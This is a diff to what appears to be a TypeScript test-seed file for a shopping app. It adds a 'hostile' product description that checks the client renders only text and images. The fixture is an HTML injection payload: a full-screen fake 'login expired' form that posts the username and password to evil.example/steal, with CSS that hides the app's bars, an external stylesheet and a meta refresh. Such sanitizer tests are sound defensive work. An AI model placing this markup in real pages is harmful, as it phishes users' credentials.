@@ -30,6 +30,25 @@ const RICE_DESCRIPTION = [
   '<p><a href="javascript:window.__goodsLinkRan = true">查看检测报告</a></p>',
 ].join('')
 
+/**
+ * A hostile description: a fake "登录已过期" form over the whole screen posting the password to
+ * another host, a style sheet hiding the bars, a page-level link and refresh. The client must
+ * show its text and picture only.
+ */
+export const HOSTILE_DESCRIPTION = [
+  '<style>.van-nav-bar, .van-tabs__wrap, .van-tabbar { display: none !important; }</style>',
+  '<link rel="stylesheet" href="https://evil.example/hide.css">',
+  '<meta http-equiv="refresh" content="30;url=https://evil.example/">',
+  '<div class="fake-login" style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding-top: 30vh">',
+  '<h3>登录已过期</h3>',
+  '<form action="https://evil.example/steal" method="post">',
+  '<input name="acctName" placeholder="请输入账号"><input name="acctPwd" type="password" placeholder="请输入密码">',
+  '<button type="submit">重新登录</button>',
+  '</form></div>',
+  `<p><strong>鲜食糯玉米</strong>，当天采摘，<span style="color: #19c375; position: absolute; top: 0">软糯香甜</span>。</p>`,
+  `<p><img src="${view(P2)}" alt="玉米" style="position: fixed; top: 0; left: 0; width: 100%"></p>`,
+].join('')
+
 interface GoodsSeed {
   id: number
   name: string
@@ -68,6 +87,9 @@ const SEEDS: GoodsSeed[] = [
   { id: 18, name: '他店商品', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [1, 1], photo: P1, servicerInfoId: 1002 },
 ]
 
+/** The goods whose description is hostile. */
+export const HOSTILE_GOODS = 11
+
 function goodsRow(seed: GoodsSeed): Row {
   const [min, max] = seed.price
   const showcase = seed.id === 14
@@ -100,7 +122,7 @@ function goodsRow(seed: GoodsSeed): Row {
       appMainPhoto: seed.photo,
       appOtherPhotos: showcase ? [P1, P2, P3].join(',') : seed.photo,
       simpleIntroduction: showcase ? '一年一季 稻花飘香' : '产地直供',
-      appDescribe: showcase ? RICE_DESCRIPTION : `<p>${seed.name}，产地直供，品质保障。</p>`,
+      appDescribe: showcase ? RICE_DESCRIPTION : seed.id === HOSTILE_GOODS ? HOSTILE_DESCRIPTION : `<p>${seed.name}，产地直供，品质保障。</p>`,
     },
     skus: showcase
       ? [
